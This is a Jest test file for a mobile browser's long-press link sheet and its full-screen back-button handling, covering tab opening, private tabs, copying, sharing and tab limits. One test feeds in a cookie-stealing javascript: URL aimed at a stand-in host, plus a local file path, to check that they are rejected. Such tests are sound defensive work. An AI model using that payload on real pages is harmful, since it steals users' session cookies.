/* eslint-disable no-script-url -- the script addresses a hostile page posts are what these tests feed in */
import { LINK_SHEET_REOPEN_HOLD_MS } from '../linkSheet';
import { EXIT_FULLSCREEN_SCRIPT } from '../pageReports';
import { MAX_TABS, type OverlayFlag } from '../state';
import {
  type TestBrowser,
  createTestBrowser,
  settle,
} from '../../testing/controller';

const PAGE = 'https://page.example/article';
const LINK = 'https://other.example/story';
// an image file's address (…/photo.jpg) is a download, as a tapped link to it
const IMAGE = 'https://cdn.example/photo?size=large';

const pressReport = (fields: { link?: string; image?: string }) =>
  JSON.stringify({ type: 'tarnel-long-press', ...fields });

const fullscreenReport = (active: boolean) =>
  JSON.stringify({ type: 'tarnel-fullscreen', active });

/** A browser whose active tab shows PAGE, normal or private. */
async function browserOnPage(isPrivate = false): Promise<TestBrowser> {
  const kit = createTestBrowser();
  await kit.ready;
  if (isPrivate) {
    kit.controller.openPrivateTab();
  }
  kit.controller.navigateTo(PAGE);
  kit.loadPage(kit.activeId(), PAGE, 'Article');
  return kit;
}

function pressIn(
  kit: TestBrowser,
  fields: { link?: string; image?: string },
  tabId = kit.activeId(),
) {
  kit.views.of(tabId).session.onMessage(pressReport(fields));
}

const sheet = (kit: TestBrowser) => ({
  visible: kit.state().linkSheetVisible,
  target: kit.state().linkSheetTarget,
});

const activeTab = (kit: TestBrowser) =>
  kit.state().tabs.find(tab => tab.id === kit.activeId());

describe('the link sheet opens', () => {
  it('for a long press on a link in the page in front', async () => {
    const kit = await browserOnPage();
    pressIn(kit, { link: LINK });
    expect(sheet(kit)).toEqual({
      visible: true,
      target: { link: LINK, image: null },
    });
  });

  it('for an image inside a link, with both addresses', async () => {
    const kit = await browserOnPage();
    pressIn(kit, { link: LINK, image: IMAGE });
    expect(sheet(kit).target).toEqual({ link: LINK, image: IMAGE });
  });

  it('not for a hostile address a page posts', async () => {
    const kit = await browserOnPage();
    pressIn(kit, {
      link: 'javascript:fetch("//evil.example/"+document.cookie)',
    });
    pressIn(kit, { link: 'file:///sdcard/private.txt' });
    expect(sheet(kit)).toEqual({ visible: false, target: null });
  });

  it('not for a page in the background', async () => {
    const kit = await browserOnPage();
    const background = kit.activeId();
    kit.controller.openNewTab();
    kit.controller.navigateTo('https://front.example/');
    pressIn(kit, { link: LINK }, background);
    expect(sheet(kit).visible).toBe(false);
  });

  it('not for the page behind an error card', async () => {
    const kit = await browserOnPage();
    kit.views.of(kit.activeId()).session.onLoadError({
      url: PAGE,
      code: -2,
      description: 'net::ERR_NAME_NOT_RESOLVED',
    });
    expect(kit.state().loadError).not.toBeNull();
    pressIn(kit, { link: LINK });
    expect(sheet(kit).visible).toBe(false);
  });

  it('not while the address field has the focus', async () => {
    const kit = await browserOnPage();
    kit.controller.focusAddress();
    pressIn(kit, { link: LINK });
    expect(sheet(kit).visible).toBe(false);
  });

  it.each<OverlayFlag>(['menuVisible', 'tabOverviewVisible', 'readerVisible'])(
    'not while %s covers the page',
    async flag => {
      const kit = await browserOnPage();
      kit.controller.showOverlay(flag);
      pressIn(kit, { link: LINK });
      expect(sheet(kit).visible).toBe(false);
    },
  );

  it('not over itself: the first press keeps the sheet', async () => {
    const kit = await browserOnPage();
    pressIn(kit, { link: LINK });
    pressIn(kit, { link: 'https://second.example/' });
    expect(sheet(kit).target?.link).toBe(LINK);
  });

  it('not again at once after it closed, so a page cannot keep it up', async () => {
    const kit = await browserOnPage();
    pressIn(kit, { link: LINK });
    kit.controller.closeLinkSheet();
    pressIn(kit, { link: LINK });
    expect(sheet(kit).visible).toBe(false);
    kit.platform.clock.advance(LINK_SHEET_REOPEN_HOLD_MS);
    pressIn(kit, { link: LINK });
    expect(sheet(kit).visible).toBe(true);
  });
});

describe('the back button and the sheet', () => {
  it('closes the sheet first, and the page stays', async () => {
    const kit = await browserOnPage();
    kit.controller.openFind();
    pressIn(kit, { link: LINK });
    expect(kit.controller.handleBackPress()).toBe(true);
    expect(sheet(kit)).toEqual({ visible: false, target: null });
    expect(kit.state().findVisible).toBe(true);
    expect(activeTab(kit)?.url).toBe(PAGE);
  });
});

describe('the link sheet actions', () => {
  it('"Open in new tab" opens the link in a new normal tab in front and closes the sheet', async () => {
    const kit = await browserOnPage();
    const source = kit.activeId();
    pressIn(kit, { link: LINK, image: IMAGE });
    kit.controller.openLinkInNewTab();
    const { tabs } = kit.state();
    expect(tabs).toHaveLength(2);
    expect(kit.activeId()).not.toBe(source);
    expect(activeTab(kit)).toMatchObject({
      url: LINK,
      host: 'other.example',
      private: false,
    });
    expect(kit.state().addressText).toBe(LINK);
    expect(kit.views.of(kit.activeId()).createdWithUrl).toBe(LINK);
    expect(sheet(kit)).toEqual({ visible: false, target: null });
    // the page it came from is left as it was
    expect(tabs[0]).toMatchObject({ id: source, url: PAGE });
  });

  it.each([
    ['a normal tab', false, false],
    ['a private tab', true, true],
  ])(
    '"Open in new tab" from %s opens a tab that is private %p',
    async (_case, fromPrivate, expected) => {
      const kit = await browserOnPage(fromPrivate);
      pressIn(kit, { link: LINK });
      kit.controller.openLinkInNewTab();
      expect(activeTab(kit)).toMatchObject({ url: LINK, private: expected });
    },
  );

  it('Back on the first page of a tab the sheet opened closes it and shows the page it came from', async () => {
    const kit = await browserOnPage();
    const source = kit.activeId();
    pressIn(kit, { link: LINK });
    kit.controller.openLinkInNewTab();
    kit.loadPage(kit.activeId(), LINK, 'Story');
    expect(kit.controller.handleBackPress()).toBe(true);
    expect(kit.activeId()).toBe(source);
    expect(kit.state().tabs.map(tab => tab.url)).toEqual([PAGE]);
  });

  it('"Open in private tab" opens a private tab from a normal one', async () => {
    const kit = await browserOnPage();
    pressIn(kit, { link: LINK });
    kit.controller.openLinkInPrivateTab();
    expect(activeTab(kit)).toMatchObject({ url: LINK, private: true });
    await settle();
    // a private tab's page is never stored
    expect(kit.kv.data.get('tarnel:v1:tabs')).not.toContain(LINK);
  });

  it('"Open image in new tab" opens the image, private from a private tab', async () => {
    const kit = await browserOnPage(true);
    pressIn(kit, { link: LINK, image: IMAGE });
    kit.controller.openImageInNewTab();
    expect(activeTab(kit)).toMatchObject({ url: IMAGE, private: true });
  });

  it.each([
    ['openLinkInNewTab', { link: LINK }],
    ['openLinkInPrivateTab', { link: LINK }],
    ['openImageInNewTab', { image: IMAGE }],
  ] as const)(
    '%s at the tab limit shows the tab limit alert and opens nothing',
    async (command, fields) => {
      const kit = await browserOnPage();
      while (kit.state().tabs.length < MAX_TABS) {
        kit.controller.openNewTab();
      }
      kit.controller.switchTab(kit.state().tabs[0].id);
      pressIn(kit, fields);
      kit.controller[command]();
      expect(kit.state().tabs).toHaveLength(MAX_TABS);
      expect(kit.activeId()).toBe(kit.state().tabs[0].id);
      expect(kit.platform.alerts.shown).toEqual([
        expect.objectContaining({
          title: 'Tab limit reached',
          message:
            'Tarnel keeps up to 12 tabs open. Close one to open another.',
        }),
      ]);
      expect(sheet(kit).visible).toBe(false);
    },
  );

  it.each([
    [
      'a link to a file',
      { link: 'https://files.example/report.pdf' },
      'openLinkInNewTab',
    ],
    [
      'an image file',
      { image: 'https://files.example/photo.jpg' },
      'openImageInNewTab',
    ],
  ] as const)(
    '%s goes through the request policy: handed off, no tab',
    async (_case, fields, command) => {
      const kit = await browserOnPage();
      const file = Object.values(fields)[0];
      pressIn(kit, fields);
      kit.controller[command]();
      await settle();
      expect(kit.state().tabs).toHaveLength(1);
      expect(kit.platform.links.opened).toEqual([file]);
      expect(kit.state().downloads.map(record => record.url)).toEqual([file]);
      expect(kit.platform.toasts).toEqual([
        'Download opened in system browser',
      ]);
    },
  );

  it.each([
    ['copyPressedLink', LINK],
    ['copyImageAddress', IMAGE],
  ] as const)(
    '%s puts its address on the clipboard and shows the copied toast',
    async (command, copied) => {
      const kit = await browserOnPage();
      pressIn(kit, { link: LINK, image: IMAGE });
      kit.controller[command]();
      await settle();
      expect(kit.platform.clipboard.texts).toEqual([copied]);
      expect(kit.platform.toasts).toEqual(['Link copied']);
      expect(sheet(kit).visible).toBe(false);
      expect(kit.state().tabs).toHaveLength(1);
    },
  );

  it('a refused copy shows the copy alert instead', async () => {
    const kit = await browserOnPage();
    kit.platform.clipboard.refuse = true;
    pressIn(kit, { link: LINK });
    kit.controller.copyPressedLink();
    await settle();
    expect(kit.platform.toasts).toEqual([]);
    expect(kit.platform.alerts.shown.map(alert => alert.title)).toEqual([
      'Copy failed',
    ]);
  });

  it('"Share link" shares the link, not the page', async () => {
    const kit = await browserOnPage();
    pressIn(kit, { link: LINK });
    kit.controller.sharePressedLink();
    expect(kit.platform.shared).toEqual([{ message: LINK, url: LINK }]);
    kit.platform.share.fail = true;
    pressIn(kit, { link: LINK });
    expect(() => kit.controller.sharePressedLink()).not.toThrow();
  });

  it('an action with no sheet open does nothing', async () => {
    const kit = await browserOnPage();
    pressIn(kit, { link: LINK });
    kit.controller.handleBackPress();
    kit.controller.openLinkInNewTab();
    kit.controller.copyPressedLink();
    kit.controller.openImageInNewTab();
    await settle();
    expect(kit.state().tabs).toHaveLength(1);
    expect(kit.platform.clipboard.texts).toEqual([]);
  });

  it('an image action on a link alone does nothing but close the sheet', async () => {
    const kit = await browserOnPage();
    pressIn(kit, { link: LINK });
    kit.controller.openImageInNewTab();
    expect(kit.state().tabs).toHaveLength(1);
    expect(sheet(kit).visible).toBe(false);
  });
});

describe('full screen and the back button', () => {
  async function fullscreenPage(): Promise<TestBrowser> {
    const kit = await browserOnPage();
    kit.views.of(kit.activeId()).session.onNavigationState({
      url: 'https://page.example/video',
      loading: false,
      canGoBack: true,
    });
    kit.views.of(kit.activeId()).session.onMessage(fullscreenReport(true));
    return kit;
  }

  it('the first press leaves full screen and nothing else; the next goes back', async () => {
    const kit = await fullscreenPage();
    kit.controller.openFind();
    const view = kit.views.of(kit.activeId());
    view.ops.length = 0;
    expect(kit.controller.handleBackPress()).toBe(true);
    expect(view.scripts).toEqual([EXIT_FULLSCREEN_SCRIPT]);
    expect(view.ops).toEqual(['inject']);
    expect(kit.state().findVisible).toBe(true);
    kit.controller.handleBackPress();
    kit.controller.handleBackPress();
    expect(view.ops).toEqual(['inject', 'inject', 'goBack']);
  });

  it('comes before a sheet the page opened over its full screen', async () => {
    const kit = await fullscreenPage();
    pressIn(kit, { link: LINK });
    kit.controller.handleBackPress();
    expect(kit.views.of(kit.activeId()).scripts).toEqual([
      EXIT_FULLSCREEN_SCRIPT,
    ]);
    expect(sheet(kit).visible).toBe(true);
  });

  it('a page that left full screen by itself spends no press', async () => {
    const kit = await fullscreenPage();
    const view = kit.views.of(kit.activeId());
    view.session.onMessage(fullscreenReport(false));
    view.ops.length = 0;
    kit.controller.handleBackPress();
    expect(view.ops).toEqual(['goBack']);
  });

  it('a page that gave way to a new document spends no press', async () => {
    const kit = await fullscreenPage();
    const view = kit.views.of(kit.activeId());
    view.session.onLoadStart();
    view.ops.length = 0;
    kit.controller.handleBackPress();
    expect(view.ops).toEqual(['goBack']);
  });

  it('a page view that is gone spends no press', async () => {
    const kit = await fullscreenPage();
    kit.controller.goHome();
    kit.controller.navigateTo(PAGE);
    const view = kit.views.of(kit.activeId());
    expect(kit.controller.handleBackPress()).toBe(true);
    expect(view.scripts).toEqual([]);
    expect(activeTab(kit)?.url).toBeNull();
  });

  it('a background tab cannot claim full screen', async () => {
    const kit = await browserOnPage();
    const background = kit.activeId();
    kit.controller.openNewTab();
    kit.controller.navigateTo('https://front.example/');
    kit.views.of(background).session.onMessage(fullscreenReport(true));
    kit.controller.handleBackPress();
    expect(kit.views.of(background).scripts).toEqual([]);
    expect(activeTab(kit)?.url).toBeNull();
  });
});
